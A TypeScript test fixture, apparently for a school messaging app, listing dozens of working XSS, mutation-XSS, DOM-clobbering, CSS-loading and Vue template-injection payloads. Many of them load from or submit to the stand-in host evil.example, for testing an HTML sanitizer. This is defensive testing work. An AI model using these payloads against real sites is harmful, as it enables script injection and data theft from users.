/**
 * Markup that a school's service could send by mistake or by an attacker's hand, by class. A payload
 * that would run script sets `window.__pwned`, opens a dialog or fetches from evil.example; one that
 * would load something points at https://evil.example/, so either is seen when it happens. No payload
 * starts or ends with white space, so a text shown as it came can be found as it came.
 */
export interface HostileClass {
  /**
   * Used by hostileBodies as the heading above the class's payloads, and left out of
   * HOSTILE_TEXTS. It is plain text, not markup: hostileBodies escapes it, so a name may hold & or
   * < and still read in the body as it is written here. The class named "entity-encoded
   * javascript&colon;" depends on that, because unescaped its reference would be decoded and the
   * heading would show a colon instead.
   */
  name: string;
  /**
   * Raw markup, kept in order by both HOSTILE_TEXTS and hostileBodies. A payload may leave a tag,
   * a quote or an element open, but only if CLOSE can end it, since in a body other payloads come
   * after it. For example, "<img src=x:x onerror=alert(1)//" has no closing bracket of its own;
   * the first > in CLOSE ends the tag. One that swallows everything after it, whatever end tags
   * follow, belongs in last.
   */
  payloads: string[];
  /** Payloads that take the rest of their document with them: each one ends a message body. */
  last?: string[];
}

/** The host that nothing may reach. */
export const EVIL_HOST = 'evil.example';

export const HOSTILE_CORPUS: HostileClass[] = [
  {
    name: 'script elements',
    payloads: [
      '<script>window.__pwned=1</script>',
      '<SCRIPT SRC=https://evil.example/script.js></SCRIPT>',
      '<script type="module">import("https://evil.example/module.js")</script>',
      '<scr<script>ipt>alert(1)</scr</script>ipt>',
    ],
  },
  {
    name: 'event handlers on pictures and media',
    payloads: [
      '<img src=x onerror="window.__pwned=1">',
      '<IMG SRC="/" ONERROR="alert(1)">',
      '<img src=x:x onerror=alert(1)//',
      '<video><source onerror="alert(1)"></video>',
      '<audio src=x onerror="window.__pwned=1"></audio>',
    ],
  },
  {
    name: 'event handlers on formatting elements',
    payloads: [
      '<b onmouseover="alert(1)">negrita</b>',
      '<p title=">" onclick="window.__pwned=1">un título con &gt;</p>',
      "<i title='>' onpointerover='alert(1)'>cursiva</i>",
      '<div/onpointerenter=alert(1)>diagonal</div>',
      '<p id="a"onclick="alert(1)">sin espacio</p>',
      '<body onload="window.__pwned=1">cuerpo</body>',
      '<marquee onstart="alert(1)">marquesina</marquee>',
      '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>',
    ],
  },
  {
    name: 'focus handlers with autofocus',
    payloads: [
      '<input autofocus onfocus="window.__pwned=1">',
      '<select autofocus onfocus="alert(1)"><option>uno</option></select>',
      '<textarea autofocus onfocus="alert(1)">texto</textarea>',
      '<div tabindex="0" autofocus contenteditable onfocus="alert(1)">editable</div>',
      '<a href="#" autofocus onfocusin="alert(1)">foco</a>',
    ],
  },
  {
    name: 'details ontoggle',
    payloads: [
      '<details open ontoggle="window.__pwned=1"><summary>Más</summary>detalle</details>',
      '<details ontoggle=alert(1) open>abierto</details>',
    ],
  },
  {
    name: 'javascript: URLs',
    payloads: [
      '<a href="javascript:window.__pwned=1">liga</a>',
      '<a href="JaVaScRiPt:alert(1)">mayúsculas</a>',
      '<a href=" javascript:alert(1)">espacio</a>',
      '<a href="java\tscript:alert(1)">tabulador</a>',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">entidades</a>',
      '<area href="javascript:alert(1)">',
      '<a href="vbscript:msgbox(1)">vbscript</a>',
    ],
  },
  {
    name: 'entity-encoded javascript&colon;',
    payloads: [
      '<a href="javascript&colon;alert(1)">dos puntos</a>',
      '<a href="javascript&#58;alert(1)">decimal</a>',
      '<a href="javascript&#x3A;alert(1)">hexadecimal</a>',
      '<a href="javascript&NewLine;:alert(1)">salto</a>',
      'javascript&colon;alert(1)',
    ],
  },
  {
    name: 'data: URLs',
    payloads: [
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">datos</a>',
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
      '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="pixel">',
      '<a href="data:text/html,<script>alert(1)</script>">datos html</a>',
    ],
  },
  {
    name: 'forms, action and formaction',
    payloads: [
      '<form action="https://evil.example/form"><input name="q" value="x"><button>Enviar</button></form>',
      '<button formaction="javascript:alert(1)">Botón</button>',
      '<input type="submit" formaction="https://evil.example/formaction" value="Enviar">',
      '<form id="f1"></form><button form="f1" formaction="javascript:window.__pwned=1">Fuera</button>',
      '<input type="image" src="https://evil.example/input-image">',
      '<isindex action="javascript:alert(1)" type="image">',
    ],
  },
  {
    name: 'frames and srcdoc',
    payloads: [
      '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
      '<iframe srcdoc="&lt;img src=x onerror=parent.alert(1)&gt;"></iframe>',
      '<iframe src="https://evil.example/frame"></iframe>',
      '<iframe src="javascript:parent.__pwned=1"></iframe>',
      // After any text a frameset is ignored; before it, it would take the whole body's place.
      '<frameset onload="alert(1)"><frame src="https://evil.example/frame2"></frameset>',
    ],
  },
  {
    name: 'object and embed',
    payloads: [
      '<object data="https://evil.example/object"></object>',
      '<embed src="https://evil.example/embed">',
      '<object data="javascript:alert(1)"></object>',
      '<object type="text/html" data="data:text/html,<script>alert(1)</script>"></object>',
    ],
  },
  {
    name: 'SVG onload and script',
    payloads: [
      '<svg onload="window.__pwned=1"><circle r="1"/></svg>',
      '<svg><script>window.__pwned=1</script></svg>',
      '<svg><script href="https://evil.example/svg.js"/></svg>',
      '<svg/onload=alert(1)>',
    ],
  },
  {
    name: 'SVG animate and set changing href',
    payloads: [
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text x="20" y="20">clic</text></a></svg>',
      '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
      '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="10">xlink</text></a></svg>',
      '<svg><image href="https://evil.example/svg-image"/></svg>',
    ],
  },
  {
    name: 'SVG foreignObject and use',
    payloads: [
      '<svg><foreignObject><img src=x onerror="window.__pwned=1"></foreignObject></svg>',
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x"/></svg>`,
      '<svg><use xlink:href="https://evil.example/sprite.svg#a"/></svg>',
    ],
  },
  {
    name: 'MathML namespace confusion',
    payloads: [
      '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>"></textarea></mtext></svg></mglyph></mi></math>',
      '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1></mtext></math>',
      '<math href="javascript:alert(1)">fórmula</math>',
    ],
    last: ['<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
  },
  {
    name: 'base href',
    payloads: ['<base href="https://evil.example/">', '<BASE/HREF="https://evil.example/b/">', '<base href="javascript:alert(1)//">'],
  },
  {
    name: 'meta refresh and policies',
    payloads: [
      '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
      '<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * \'unsafe-inline\'">',
      '<meta http-equiv="set-cookie" content="sesion=robada">',
    ],
  },
  {
    name: 'style attributes that load',
    payloads: [
      '<p style="background-image:url(https://evil.example/bg)">fondo</p>',
      '<p style="background:URL(https://evil.example/upper)">mayúsculas</p>',
      '<p style="background:u\\72 l(https://evil.example/escaped)">escapado</p>',
      '<p style="background:u\\rl(https://evil.example/escaped2)">escapado 2</p>',
      '<p style="list-style:url(\'https://evil.example/list\')">lista</p>',
      '<p style="background-image:image-set(\'https://evil.example/set\' 1x)">conjunto</p>',
      '<p style="cursor:url(https://evil.example/cursor),auto">cursor</p>',
      '<p style="background:url&#40;https://evil.example/entity)">entidad</p>',
      '<p style="color:red;background:\\75\\72\\6c(https://evil.example/hex)">hexadecimal</p>',
    ],
  },
  {
    name: 'style sheets, @import and link',
    payloads: [
      "<style>@import 'https://evil.example/import.css';</style>",
      '<style>body{background:url(https://evil.example/style-bg)}</style>',
      '<link rel="stylesheet" href="https://evil.example/link.css">',
      '<link rel="prefetch" href="https://evil.example/prefetch">',
      '<link rel="preload" as="image" href="https://evil.example/preload">',
      '<link rel="import" href="https://evil.example/import.html">',
    ],
  },
  {
    name: 'legacy loading attributes and media',
    payloads: [
      '<table background="https://evil.example/table-bg"><tr><td background="https://evil.example/td-bg">celda</td></tr></table>',
      '<video poster="https://evil.example/poster"></video>',
      '<audio src="https://evil.example/audio" autoplay></audio>',
      '<video><source src="https://evil.example/source"><track src="https://evil.example/track"></video>',
      '<img lowsrc="https://evil.example/lowsrc" dynsrc="https://evil.example/dynsrc">',
    ],
  },
  {
    name: 'pictures from another host and srcset',
    payloads: [
      '<img src="https://evil.example/pixel.gif" alt="rastreo">',
      '<img srcset="https://evil.example/srcset 1x" alt="srcset">',
      '<picture><source srcset="https://evil.example/picture"><img alt="picture"></picture>',
      '<img src="//evil.example/protocol-relative" alt="relativa">',
      '<image src="https://evil.example/image-tag">',
    ],
  },
  {
    name: 'links that ping or download',
    payloads: [
      '<a href="https://escuela.example/aviso" ping="https://evil.example/ping">aviso</a>',
      '<a href="https://evil.example/descarga" download="aviso.pdf">descarga</a>',
      '<a href="https://evil.example/ventana" target="_self">misma ventana</a>',
    ],
  },
  {
    name: 'DOM clobbering by id and name',
    payloads: [
      '<img id="__pwned" name="__pwned" alt="">',
      '<a id="app">app</a>',
      '<img name="cookie" alt=""><form name="cookie"></form>',
      '<form id="x"><input name="attributes"></form>',
      '<img name="getElementById" alt=""><img name="body" alt="">',
      '<a id="Capacitor" name="Capacitor">capacitor</a><a id="Ionic">ionic</a>',
      '<a id="defaultView" href="https://escuela.example/a">vista</a>',
    ],
  },
  {
    name: 'mutation XSS through noscript, title, textarea and friends',
    payloads: [
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
      '<title><img title="</title><img src=x onerror=window.__pwned=1>"></title>',
      '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
      '<style><img title="</style><img src=x onerror=alert(1)>"></style>',
      '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp>',
      '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
      '<noframes><img title="</noframes><img src=x onerror=alert(1)>"></noframes>',
      '<iframe><img title="</iframe><img src=x onerror=alert(1)>"></iframe>',
    ],
  },
  {
    name: 'mutation XSS through foreign content',
    payloads: [
      '<svg></p><style><a title="</style><img src onerror=alert(1)>">',
      '<svg><p><style><a id="</style><img src=1 onerror=window.__pwned=1>">',
      '<svg><style><img src=x onerror=alert(1)></style></svg>',
      '<math><style><img src=x onerror=alert(1)></style></math>',
    ],
    last: ['<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  },
  {
    name: 'comments, CDATA and processing instructions',
    payloads: [
      '<!--><img src=x onerror="window.__pwned=1">-->',
      '<!--<img src="--><img src=x onerror=alert(1)//">',
      '<!-- --!><img src=x onerror=alert(1)> -->',
      '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
      '<![CDATA[<img src=x onerror=alert(1)>]]>',
      '<?xml-stylesheet href="https://evil.example/x.xsl"?><img src=x onerror=alert(1)>',
    ],
  },
  {
    name: 'broken nesting',
    payloads: [
      '<a href="https://escuela.example/"><table><a><img src=x onerror=alert(1)></a></table>',
      '<b><i>cruzado</b></i>',
      '<<img src=x onerror=alert(1)//<',
      '<a href="https://escuela.example/"<img src=x onerror=alert(1)>',
      '<select><template><img src=x onerror=alert(1)></template></select>',
      '</br onload=alert(1)>',
      '<table><tr><td>celda<img src=x onerror=alert(1)></table>',
    ],
    last: ['<plaintext><img src=x onerror=alert(1)>'],
  },
  {
    name: 'templates and declarative shadow DOM',
    payloads: [
      '<template><img src=x onerror="window.__pwned=1"></template>',
      '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template></div>',
      '<div><template shadowrootmode="closed"><style>@import url(https://evil.example/shadow.css)</style><slot></slot></template>sombra</div>',
      '<div><template shadowroot="open"><img src=x onerror=alert(1)></template></div>',
    ],
  },
  {
    name: 'Ionic custom elements',
    payloads: [
      '<ion-icon src="https://evil.example/icon.svg"></ion-icon>',
      '<ion-img src="https://evil.example/ion-img"></ion-img>',
      '<ion-button href="javascript:alert(1)">botón</ion-button>',
      '<ion-alert is-open="true" header="Alerta" message="falsa"></ion-alert>',
      '<ion-loading is-open="true" message="Cargando..."></ion-loading>',
    ],
  },
  {
    name: 'Vue template injection',
    payloads: [
      "{{constructor.constructor('alert(1)')()}}",
      '{{ $el.ownerDocument.defaultView.__pwned = 1 }}',
      `<div v-html="'<img src=x onerror=alert(1)>'">v-html</div>`,
      '<p v-on:click="alert(1)" @mouseover="alert(1)">eventos de Vue</p>',
      "<p :title=\"constructor.constructor('alert(1)')()\">enlace de Vue</p>",
    ],
  },
  {
    name: 'null bytes and unicode tricks',
    payloads: [
      '<scr\u0000ipt>alert(1)</scr\u0000ipt>',
      '<img src=x o\u0000nerror=alert(1)>',
      '<a href="java\u0000script:alert(1)">nulo</a>',
      '<a href="\u0001javascript:alert(1)">control</a>',
      '<a href="java\u200bscript:alert(1)">ancho cero</a>',
      '\u202e<b>invertido</b>\u202c',
      'marca\ufeff<script>alert(1)</script>',
      '＜script＞alert(1)＜/script＞',
    ],
  },
  {
    name: 'markup as character references',
    payloads: ['&lt;img src=x onerror=alert(1)&gt;', '&#60;script&#62;alert(1)&#60;/script&#62;', '&amp;lt;b&amp;gt;doble&amp;lt;/b&amp;gt;'],
  },
  {
    name: 'prototype pollution as JSON text',
    payloads: ['{"__proto__":{"__pwned":"pollution"}}', '{"constructor":{"prototype":{"__pwned":"pollution"}}}'],
  },
];

/** Every payload, in corpus order. */
export const HOSTILE_TEXTS: string[] = HOSTILE_CORPUS.flatMap((entry) => [...entry.payloads, ...(entry.last ?? [])]);

/**
 * Closes whatever a payload left open (a CDATA section, a quoted attribute, a tag, a comment, a raw text
 * element, foreign content, a table, a form), so the next payload starts from the body's own level.
 */
const CLOSE = `]]>"'>--></title></textarea></style></xmp></noembed></noframes></iframe></noscript></template></select></svg></math></table></form></a>`;

/**
 * The corpus as `count` message bodies: the classes dealt out in turn, each headed by its name, then the
 * payloads that take the rest of the document, one at the end of each body.
 */
export function hostileBodies(count: number): string[] {
  // Gathers the payloads that cannot be followed by anything, in corpus order; a class without
  // last adds nothing. At present there are three, from the MathML, foreign content and broken
  // nesting classes. They are collected before any body is built because their number sets the
  // lower limit on count, and their position in this list later decides which body each one ends.
  const lasts = HOSTILE_CORPUS.flatMap((entry) => entry.last ?? []);
  // Two of these payloads cannot share a body, because the first would swallow the second and it
  // would go untested without notice. Failing here makes that visible. With three of them, a count
  // of 2 throws, while 3 is enough and leaves each body ending in one. The check also stops a
  // count of zero before the modulo below, as long as the corpus holds at least one last entry. It
  // does not look for fractions: count has to be a whole number, since it serves as both a length
  // and a divisor for indexes.
  if (lasts.length > count) throw new Error(`${lasts.length} payloads take the rest of their body: ask for as many bodies`);
  // The callback makes a new array for each slot. Filling the slots with one shared array would
  // put all classes into all bodies, since the pushes below change these arrays in place. The cast
  // gives the empty literal an element type, so that strings can be pushed to it. Each array
  // collects the parts of one body, which are joined only at the end.
  const bodies = Array.from({ length: count }, () => [] as string[]);
  // Deals the classes out like cards: class i goes to body i % count. With a count of 3, body 0
  // gets classes 0, 3, 6 and so on, and the 33 classes split into 11 for each body. A class is
  // never divided between bodies, so its heading and payloads stay together. With a count above
  // the number of classes, the bodies past the last class get nothing from this loop.
  HOSTILE_CORPUS.forEach((entry, i) => {
    // The ampersand has to be replaced before the angle bracket; the other way round, a < would
    // become &lt; and then &amp;lt;, and show wrongly. Only the name is escaped, as the payloads
    // have to reach the parser as markup. CLOSE stands before the closing p tag because that tag
    // would itself be swallowed by an open attribute, comment or raw text element. After a payload
    // that left nothing open, the leading punctuation of CLOSE stays behind as visible text and
    // its unmatched end tags are ignored, so a body's text holds more than names and payloads.
    bodies[i % count].push(`<h3>${entry.name.replace(/&/g, '&amp;').replace(/</g, '&lt;')}</h3>`, ...entry.payloads.map((payload) => `<p>${payload}${CLOSE}</p>`));
  });
  // This has to run after the classes are dealt, so that each of these payloads is the final part
  // of its body; pushed earlier, it would swallow the classes that follow. CLOSE and the closing p
  // tag are left off because nothing comes after that needs protecting, and no end tag can finish
  // a plaintext element anyway. The index needs no modulo, since the check above ensures there are
  // at least as many bodies. With a count of 5, the first three bodies get one each and the other
  // two end with an ordinary class.
  lasts.forEach((payload, i) => bodies[i].push(`<p>${payload}`));
  // Body k of the result holds classes k, k + count, k + 2 * count and so on, so the same count
  // gives the same bodies on each call. No name or payload in the corpus holds a raw line feed,
  // which means each line of a body is one heading or one wrapped payload; a new payload with a
  // line feed would break that. A body that was dealt nothing comes out as an empty string.
  return bodies.map((parts) => parts.join('\n'));
}
